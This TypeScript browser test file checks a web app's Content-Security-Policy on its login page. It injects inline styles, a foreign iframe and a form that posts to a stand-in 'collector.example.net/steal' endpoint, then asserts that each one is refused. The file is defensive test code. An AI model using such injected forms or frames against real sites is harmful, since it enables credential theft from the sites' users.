/**
 * The page policy of the built app, read from the served page and tried as an
 * attacker would: inline styles and foreign frames and forms are refused.
 * (Every route is walked under it in walk.e2e.ts.)
 */
import { describe, expect, it } from 'vitest';
import type { Page } from 'playwright-core';
import { appUrl, newPhonePage, useBrowser, useServer, waitForApp } from './harness';

const server = useServer();
const chrome = useBrowser();

async function policyOf(page: Page): Promise<Map<string, string[]>> {
  const text = (await page.getAttribute('meta[http-equiv="Content-Security-Policy"]', 'content')) ?? '';
  return new Map(
    text
      .split(';')
      .map((part) => part.trim().split(/\s+/))
      .filter((words) => words[0])
      .map(([name, ...sources]) => [name!, sources]),
  );
}

async function openLogin(): Promise<Page> {
  const page = await newPhonePage(chrome.browser);
  await page.addInitScript(() => {
    const refused: string[] = [];
    (window as { __refused?: string[] }).__refused = refused;
    document.addEventListener('securitypolicyviolation', (e) => refused.push(e.effectiveDirective));
  });
  await page.goto(appUrl(server, '/access/login'));
  await waitForApp(page);
  return page;
}

const refused = (page: Page) => page.evaluate(() => (window as { __refused?: string[] }).__refused ?? []);

describe('the page policy', () => {
  it('allows no inline style but the loader\'s, no scheme-wide http:, and frames and forms only for the gateway and the way back', async () => {
    const page = await openLogin();
    const policy = await policyOf(page);
    const every = [...policy.values()].flat();
    expect(every).not.toContain("'unsafe-inline'");
    expect(every).not.toContain("'unsafe-eval'");
    expect(every).not.toContain('http:');
    expect(policy.get('style-src')!.filter((s) => s !== "'self'").every((s) => /^'sha256-[A-Za-z0-9+/=]+'$/.test(s))).toBe(true);
    // The browser tests' build names the sample server's fake cashier, and the way back to the app's own farm.
    expect(policy.get('frame-src')).toEqual(['http://localhost:*', "'self'"]);
    expect(policy.get('form-action')).toEqual(['http://localhost:*', "'self'"]);
    expect(await refused(page)).toEqual([]);
    await page.context().close();
  });

  it.each<[string, string, (page: Page) => Promise<unknown>]>([
    ['an inline style attribute', 'style-src-attr', (page) => page.evaluate(() => document.body.insertAdjacentHTML('beforeend', '<p id="x" style="color: red">x</p>'))],
    ['an inline style element', 'style-src-elem', (page) => page.evaluate(() => document.head.insertAdjacentHTML('beforeend', '<style>body { display: none }</style>'))],
    ['a frame to another site', 'frame-src', (page) => page.evaluate(() => document.body.insertAdjacentHTML('beforeend', '<iframe src="https://collector.example.net/"></iframe>'))],
    ['a form to another site', 'form-action', (page) => page.evaluate(() => {
      const form = document.createElement('form');
      form.action = 'https://collector.example.net/steal';
      form.method = 'post';
      document.body.appendChild(form);
      form.submit();
    })],
  ])('refuses %s slipped into the page', async (_label, directive, slip) => {
    const page = await openLogin();
    await slip(page);
    await expect.poll(() => refused(page)).toContain(directive);
    expect(new URL(page.url()).origin).toBe(server.url);
    expect(await page.evaluate(() => getComputedStyle(document.body).display)).not.toBe('none');
    await page.context().close();
  });
});
